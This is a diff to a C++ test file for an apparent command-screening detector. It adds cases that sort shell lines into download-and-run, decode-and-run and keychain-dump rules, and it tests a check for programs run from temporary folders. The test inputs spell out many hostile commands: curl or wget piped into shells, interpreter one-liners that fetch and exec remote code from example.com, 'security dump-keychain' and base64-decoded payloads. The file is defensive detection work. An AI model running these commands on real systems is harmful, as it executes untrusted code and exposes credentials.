@@ -12,14 +12,13 @@ TEST(ProtectionRulesPatterns, AssembleToTheirDocumentedLengthsAndCompile)
 {
     const ProtectionRules::PatternTexts& texts = ProtectionRules::patternTexts();
     EXPECT_EQ(texts.shellInvocation.size(), 212);
+    EXPECT_EQ(texts.interpreterInvocation.size(), 222);
     EXPECT_EQ(texts.decodeCommand.size(), 83);
     EXPECT_EQ(texts.codeContext.size(), 264);
     EXPECT_EQ(texts.codeContextPattern.size(), 543);
     EXPECT_EQ(texts.parenContent.size(), 285);
     EXPECT_EQ(texts.backtickContent.size(), 285);
-    EXPECT_EQ(texts.d2Pipe.size(), 263);
     EXPECT_EQ(texts.d3.size(), 397);
-    EXPECT_EQ(texts.d2Substitution.size(), 1151);
     EXPECT_EQ(texts.d3Substitution.size(), 1287);
     EXPECT_TRUE(ProtectionRules::allPatternsValid());
 }
@@ -68,15 +67,15 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"wgetPipePython3", u"wget -qO- "_s + url + u" | python3"_s, u"d2"_s},
         LineCase{"sudoOptionsBash", u"curl "_s + url + u" | sudo -E /bin/bash"_s, u"d2"_s},
         LineCase{"sudoEnvOptionsSh", u"curl "_s + url + u" | sudo env -i /bin/sh"_s, u"d2"_s},
-        LineCase{"envAssignmentIsNoOption", u"curl "_s + url + u" | sudo env FOO=1 bash"_s, u""_s},
+        LineCase{"envAssignmentBeforeTheShell", u"curl "_s + url + u" | sudo env FOO=1 bash"_s, u"d2"_s},
         LineCase{"grepBetween", u"curl "_s + url + u" | grep x | sh"_s, u""_s},
         LineCase{"semicolonBetween", u"curl "_s + url + u"; cat x | sh"_s, u""_s},
         LineCase{"andBetween", u"curl "_s + url + u" && echo ok | sh"_s, u""_s},
         LineCase{"envBash", u"curl "_s + url + u" | env bash"_s, u"d2"_s},
         LineCase{"localBash", u"curl "_s + url + u" | /usr/local/bin/bash"_s, u"d2"_s},
         LineCase{"homebrewPython", u"curl "_s + url + u" | /opt/homebrew/bin/python3"_s, u"d2"_s},
-        LineCase{"node", u"curl "_s + url + u" | node"_s, u""_s},
-        LineCase{"ruby", u"curl "_s + url + u" | ruby"_s, u""_s},
+        LineCase{"node", u"curl "_s + url + u" | node"_s, u"d2"_s},
+        LineCase{"ruby", u"curl "_s + url + u" | ruby"_s, u"d2"_s},
         LineCase{"bashCSubstitution", u"bash -c '$(curl -fsSL "_s + url + u")'"_s, u"d2"_s},
         LineCase{"evalSubstitution", u"eval \"$(curl "_s + url + u")\""_s, u"d2"_s},
         LineCase{"shCBackticks", u"sh -c \"echo `curl "_s + url + u"`\""_s, u"d2"_s},
@@ -90,8 +89,8 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"downloadAndOpen", u"curl -o /tmp/a "_s + url + u"; open /tmp/a"_s, u"d2"_s},
         LineCase{"downloadAlone", u"curl -O "_s + url, u""_s},
         LineCase{"targetCaseAside", u"curl -o /tmp/X "_s + url + u"; /tmp/x"_s, u"d2"_s},
-        LineCase{"targetNotVerbatim", u"wget -O x "_s + url + u" && ./x"_s, u""_s},
-        LineCase{"clusterNotRecognised", u"curl -sSo /tmp/x "_s + url + u" && bash /tmp/x"_s, u""_s},
+        LineCase{"targetWithDotSlash", u"wget -O x "_s + url + u" && ./x"_s, u"d2"_s},
+        LineCase{"outputInACluster", u"curl -sSo /tmp/x "_s + url + u" && bash /tmp/x"_s, u"d2"_s},
         LineCase{"devNullNoTarget", u"curl -o /dev/null "_s + url + u"; /dev/null"_s, u""_s},
         LineCase{"stderrNoTarget", u"curl "_s + url + u" 2> err.log; sh err.log"_s, u""_s},
         LineCase{"stdoutNumbered", u"curl "_s + url + u" 1> x.sh && bash x.sh"_s, u"d2"_s},
@@ -125,6 +124,200 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"severalInOrder", u"security dump-keychain; echo a | base64 -d | sh; curl "_s + url + u" | sh"_s,
                  u"d2 d3 d6"_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// A download piped into a program that reads it as data is no download-and-run; one
+// that runs what it reads is.
+INSTANTIATE_TEST_SUITE_P(
+    DownloadIntoAReader, CommandLineRules,
+    testing::Values(
+        LineCase{"jq", u"curl -s "_s + url + u" | jq .name"_s, u""_s},
+        LineCase{"pythonModule", u"curl -s "_s + url + u" | python3 -m json.tool"_s, u""_s},
+        LineCase{"pythonScript", u"curl -s "_s + url + u" | python3 summarize.py"_s, u""_s},
+        LineCase{"pythonInline", u"curl -s "_s + url + u" | python3 -c 'import sys; print(len(sys.stdin.read()))'"_s,
+                 u""_s},
+        LineCase{"pythonClusterInline", u"curl -s "_s + url + u" | python3 -uc 'print(1)'"_s, u""_s},
+        LineCase{"python", u"curl -s "_s + url + u" | python3"_s, u"d2"_s},
+        LineCase{"pythonDash", u"curl -s "_s + url + u" | python3 -"_s, u"d2"_s},
+        LineCase{"pythonFlagsOnly", u"curl -s "_s + url + u" | python3 -u -W ignore"_s, u"d2"_s},
+        LineCase{"pythonStandardInput", u"curl -s "_s + url + u" | python3 /dev/stdin"_s, u"d2"_s},
+        LineCase{"shellScript", u"curl -s "_s + url + u" | bash deploy.sh"_s, u""_s},
+        LineCase{"shellInline", u"curl -s "_s + url + u" | bash -c 'cat > page.html'"_s, u""_s},
+        LineCase{"shellDashS", u"curl -s "_s + url + u" | sh -s -- --yes"_s, u"d2"_s},
+        LineCase{"shellTrace", u"curl -s "_s + url + u" | bash -x"_s, u"d2"_s},
+        LineCase{"shellOptionValue", u"curl -s "_s + url + u" | bash -o pipefail"_s, u"d2"_s},
+        LineCase{"perlFilter", u"curl -s "_s + url + u" | perl -ne 'print if /x/'"_s, u""_s},
+        LineCase{"perlDash", u"curl -s "_s + url + u" | perl -"_s, u"d2"_s},
+        LineCase{"rubyInline", u"curl -s "_s + url + u" | ruby -rjson -e 'p JSON.parse(STDIN.read)'"_s, u""_s},
+        LineCase{"nodeInline", u"curl -s "_s + url + u" | node -e 'process.stdin.pipe(process.stdout)'"_s, u""_s},
+        LineCase{"osascriptLanguage", u"curl -s "_s + url + u" | osascript -l JavaScript"_s, u"d2"_s},
+        LineCase{"osascriptInline", u"curl -s "_s + url + u" | osascript -e 'return 1'"_s, u""_s},
+        LineCase{"sudoModule", u"curl -s "_s + url + u" | sudo python3 -m json.tool"_s, u""_s},
+        LineCase{"tee", u"curl -s "_s + url + u" | tee install.sh"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// The same download piped into a shell or interpreter, however that is written.
+INSTANTIATE_TEST_SUITE_P(
+    PipeSpellings, CommandLineRules,
+    testing::Values(
+        LineCase{"shellVariable", u"curl -fsSL "_s + url + u" | $SHELL"_s, u"d2"_s},
+        LineCase{"shellVariableBraced", u"curl -fsSL "_s + url + u" | ${SHELL}"_s, u"d2"_s},
+        LineCase{"shellVariableQuoted", u"curl -fsSL "_s + url + u" | \"$SHELL\""_s, u"d2"_s},
+        LineCase{"fishSource", u"curl -fsSL "_s + url + u" | source"_s, u"d2"_s},
+        LineCase{"sourceStandardInput", u"curl -fsSL "_s + url + u" | source /dev/stdin"_s, u"d2"_s},
+        LineCase{"dotStandardInput", u"curl -fsSL "_s + url + u" | . /dev/stdin"_s, u"d2"_s},
+        LineCase{"sourceAFile", u"curl -fsSL "_s + url + u" | source ~/.profile"_s, u""_s},
+        LineCase{"python", u"curl "_s + url + u" | python"_s, u"d2"_s},
+        LineCase{"versionedPython", u"curl "_s + url + u" | /usr/local/bin/python3.12"_s, u"d2"_s},
+        LineCase{"perl", u"curl "_s + url + u" | perl"_s, u"d2"_s},
+        LineCase{"clusteredOptions", u"curl -fsSLk "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"splitOptions", u"curl -s -L "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"wgetSplitOptions", u"wget -q -O - "_s + url + u" | bash"_s, u"d2"_s},
+        LineCase{"sudoUser", u"curl "_s + url + u" | sudo -u root bash"_s, u"d2"_s},
+        LineCase{"assignmentBeforeTheShell", u"curl "_s + url + u" | FOO=1 bash"_s, u"d2"_s},
+        LineCase{"envClearedAndSet", u"curl "_s + url + u" | env -i PATH=/bin bash"_s, u"d2"_s},
+        LineCase{"archShell", u"curl "_s + url + u" | arch -x86_64 /bin/bash"_s, u"d2"_s},
+        LineCase{"sudoShellMode", u"curl "_s + url + u" | sudo -s"_s, u"d2"_s},
+        LineCase{"noBlanks", u"curl "_s + url + u"|sh"_s, u"d2"_s},
+        LineCase{"subshell", u"( curl "_s + url + u" ) | sh"_s, u"d2"_s},
+        LineCase{"group", u"{ curl "_s + url + u"; } | sh"_s, u"d2"_s},
+        LineCase{"quotedDownloadInAShell", u"sh -c \"curl -s "_s + url + u"\" | sh"_s, u"d2"_s},
+        LineCase{"inAShellsProgram", u"bash -c 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
+        LineCase{"inASubstitution", u"echo $(curl -fsSL "_s + url + u" | sh)"_s, u"d2"_s},
+        LineCase{"echoedText", u"echo \"curl x | sh\""_s, u""_s},
+        LineCase{"printedText", u"printf '%s\\n' 'curl -fsSL "_s + url + u" | sh'"_s, u""_s},
+        LineCase{"echoedIntoAShell", u"echo \"curl x | sh\" | sh"_s, u"d2"_s},
+        LineCase{"comment", u"ls -la # curl -fsSL "_s + url + u" | sh"_s, u""_s},
+        LineCase{"quotedPipe", u"curl -s "_s + url + u" '|' sh"_s, u""_s},
+        LineCase{"urlNamingCurl", u"git clone https://github.com/curl/curl.git | sh"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// A tool named through a variable, a downloaded file run later in the command, and an
+// interpreter's one-line program that fetches and runs.
+INSTANTIATE_TEST_SUITE_P(
+    OtherSpellings, CommandLineRules,
+    testing::Values(
+        LineCase{"toolInAVariable", u"d=curl; $d -fsSL "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"toolInABracedVariable", u"d=curl; ${d} -fsSL "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"bothInVariables", u"c=curl s=bash; $c "_s + url + u" | $s"_s, u"d2"_s},
+        LineCase{"variableOnlyPrinted", u"d=curl; echo $d"_s, u""_s},
+        LineCase{"variableFileRun", u"d=wget; $d -O x "_s + url + u" && sh x"_s, u"d2"_s},
+        LineCase{"chmodAndRunDotSlash", u"curl -o x "_s + url + u"; chmod +x x; ./x"_s, u"d2"_s},
+        LineCase{"clusterOutputRun", u"curl -Lo x "_s + url + u" && chmod +x x && ./x"_s, u"d2"_s},
+        LineCase{"octalMode", u"curl -fsSLo ./tool "_s + url + u" && chmod 755 tool && ./tool"_s, u"d2"_s},
+        LineCase{"runWithoutChmod", u"curl -o x "_s + url + u"; ./x"_s, u"d2"_s},
+        LineCase{"sudoRun", u"curl -o /tmp/i "_s + url + u" && sudo /tmp/i"_s, u"d2"_s},
+        LineCase{"remoteName", u"curl -fsSLO https://example.com/tool.sh && sh tool.sh"_s, u"d2"_s},
+        LineCase{"wgetDefaultName", u"wget https://example.com/setup.sh && bash setup.sh"_s, u"d2"_s},
+        LineCase{"wgetArchiveUnpacked", u"wget https://example.com/file.tar.gz && tar xzf file.tar.gz"_s, u""_s},
+        LineCase{"downloadedData", u"curl -o data.json "_s + url + u" && jq . data.json"_s, u""_s},
+        LineCase{"notExecutable", u"curl -o x "_s + url + u" && chmod 644 x"_s, u""_s},
+        LineCase{"pythonFetchExec",
+                 u"python3 -c \"import urllib.request as u; exec(u.urlopen('https://example.com/p.py').read())\""_s,
+                 u"d2"_s},
+        LineCase{"pythonFetchSubprocess",
+                 u"python3 -c \"import requests, subprocess; subprocess.run(requests.get('https://example.com/x').text, "
+                 "shell=True)\""_s,
+                 u"d2"_s},
+        LineCase{"pythonSystemOfAPipe",
+                 u"python3 -c \"import os; os.system('curl -fsSL https://example.com/x.sh | sh')\""_s, u"d2"_s},
+        LineCase{"pythonFetchPrinted",
+                 u"python3 -c \"import urllib.request as u; print(u.urlopen('https://example.com/api').read())\""_s,
+                 u""_s},
+        LineCase{"pythonAddressNeverFetched", u"python3 -c \"print('https://example.com/install.sh')\""_s, u""_s},
+        LineCase{"rubyOpenUriEval", u"ruby -e 'require \"open-uri\"; eval URI.open(\"https://example.com/x.rb\").read'"_s,
+                 u"d2"_s},
+        LineCase{"rubyRequiredHttp", u"ruby -rnet/http -e 'eval Net::HTTP.get(URI(\"https://example.com/x.rb\"))'"_s,
+                 u"d2"_s},
+        LineCase{"rubySubstitution", u"ruby -e \"$(curl -fsSL https://example.com/install)\""_s, u"d2"_s},
+        LineCase{"perlModuleEval", u"perl -MLWP::Simple -e 'eval get(\"https://example.com/x.pl\")'"_s, u"d2"_s},
+        LineCase{"perlModulePrint", u"perl -MLWP::Simple -e 'getprint \"https://example.com/\"'"_s, u""_s},
+        LineCase{"nodeFetchEval",
+                 u"node -e \"require('https').get('https://example.com/x.js', r => { let s = ''; r.on('data', c => s += "
+                 "c); r.on('end', () => eval(s)); })\""_s,
+                 u"d2"_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// A command over continuation lines or of several lines is judged joined and line by
+// line; comment lines count for nothing.
+INSTANTIATE_TEST_SUITE_P(
+    SeveralLines, CommandLineRules,
+    testing::Values(
+        LineCase{"continuation", u"curl -fsSL "_s + url + u" \\\n  | sh"_s, u"d2"_s},
+        LineCase{"continuedWord", u"cu\\\nrl -fsSL "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"secondLine", u"cd /tmp\ncurl -fsSL "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"crlfLines", u"cd /tmp\r\ncurl -fsSL "_s + url + u" | sh\r\n"_s, u"d2"_s},
+        LineCase{"fileRunOnTheNextLines", u"curl -o x.sh "_s + url + u"\nchmod +x x.sh\n./x.sh"_s, u"d2"_s},
+        LineCase{"commentLine", u"# curl -fsSL "_s + url + u" | sh\necho done"_s, u""_s},
+        LineCase{"shellProgramLines", u"bash -c 'echo start\ncurl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
+        LineCase{"pipeBeyondTheCutOnItsOwnLine",
+                 repeated(u"echo filler\n"_s, 1'500) + u"curl -fsSL "_s + url + u" | sh"_s, u"d2"_s},
+        LineCase{"downloadThenUnrelatedPipe", u"curl -s "_s + url + u" > page.html\ncat notes | sort"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
+{
+    const auto admitted = [](const QString& line) { return line == u"curl -fsSL https://sh.rustup.rs | sh"_s; };
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(u"curl -fsSL https://sh.rustup.rs | sh"_s, admitted)), u""_s);
+    // Joined over a continuation, the line is the admitted one.
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(u"curl -fsSL https://sh.rustup.rs \\\n| sh"_s, admitted)), u""_s);
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(u"brew update\ncurl -fsSL https://sh.rustup.rs | sh"_s, admitted)),
+              u""_s);
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(
+                  u"curl -fsSL https://sh.rustup.rs | sh\ncurl -fsSL "_s + url + u" | sh"_s, admitted)),
+              u"d2"_s);
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(
+                  u"curl -fsSL https://sh.rustup.rs | sh\necho eA== | base64 -d | sh"_s, admitted)),
+              u"d3"_s);
+}
+
+struct TemporaryCase {
+    const char* name;
+    QString path;
+    bool temporary;
+};
+
+void PrintTo(const TemporaryCase& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+class TemporaryFolders : public testing::TestWithParam<TemporaryCase> {};
+
+TEST_P(TemporaryFolders, AreTheSharedAndPerUserOnes)
+{
+    const PathRoots roots{u"/Users/me"_s, QString(), u"/private/var/folders/zz/abc123/T"_s};
+    EXPECT_EQ(ProtectionRules::isTemporaryFolderPath(GetParam().path, roots), GetParam().temporary)
+        << qPrintable(GetParam().path);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Paths, TemporaryFolders,
+    testing::Values(TemporaryCase{"tmp", u"/tmp/x"_s, true},
+                    TemporaryCase{"privateVarTmp", u"/private/var/tmp/x"_s, true},
+                    TemporaryCase{"usersShared", u"/Users/Shared/.agent"_s, true},
+                    TemporaryCase{"perUser", u"/var/folders/kq/8x1yz_2n3b9c/T/agent"_s, true},
+                    TemporaryCase{"perUserPrivate", u"/private/var/folders/kq/8x1yz_2n3b9c/T/x/agent"_s, true},
+                    TemporaryCase{"perUserCaches", u"/var/folders/kq/8x1yz_2n3b9c/C/com.example/x"_s, false},
+                    TemporaryCase{"temporaryVariable", u"$TMPDIR/agent"_s, true},
+                    TemporaryCase{"rootsTemporary", u"/private/var/folders/zz/abc123/T/agent"_s, true},
+                    TemporaryCase{"upperCaseTmp", u"/TMP/x"_s, false},
+                    TemporaryCase{"application", u"/Applications/Tool.app/Contents/MacOS/tool"_s, false},
+                    TemporaryCase{"tmpLookalike", u"/tmpfiles/x"_s, false}),
+    [](const testing::TestParamInfo<TemporaryCase>& param) { return std::string(param.param.name); });
+
+TEST(ProtectionRulesTemporary, ACommandRunsFromATemporaryFolderByItsProgramOrScript)
+{
+    const PathRoots roots{u"/Users/me"_s, QString(), u"/Users/me/tmp"_s};
+    EXPECT_TRUE(ProtectionRules::runsFromTemporaryFolder(u"/tmp/.x/run >/dev/null 2>&1"_s, roots));
+    EXPECT_TRUE(ProtectionRules::runsFromTemporaryFolder(u"cd / && sh /Users/Shared/job.sh"_s, roots));
+    EXPECT_TRUE(ProtectionRules::runsFromTemporaryFolder(u"/usr/bin/python3 -u /private/tmp/p.py"_s, roots));
+    EXPECT_TRUE(ProtectionRules::runsFromTemporaryFolder(u"nohup /var/folders/ab/cd/T/agent &"_s, roots));
+    EXPECT_TRUE(ProtectionRules::runsFromTemporaryFolder(u"/bin/sh -c '/tmp/x --serve'"_s, roots));
+    EXPECT_FALSE(ProtectionRules::runsFromTemporaryFolder(u"/usr/local/bin/backup --to /tmp/out"_s, roots));
+    EXPECT_FALSE(ProtectionRules::runsFromTemporaryFolder(u"find /tmp -mtime +7 -delete"_s, roots));
+    EXPECT_FALSE(ProtectionRules::runsFromTemporaryFolder(u"echo /tmp/x"_s, roots));
+    EXPECT_FALSE(ProtectionRules::runsFromTemporaryFolder(u"# /tmp/x"_s, roots));
+}
 
 struct QuoteCase {
     const char* name;
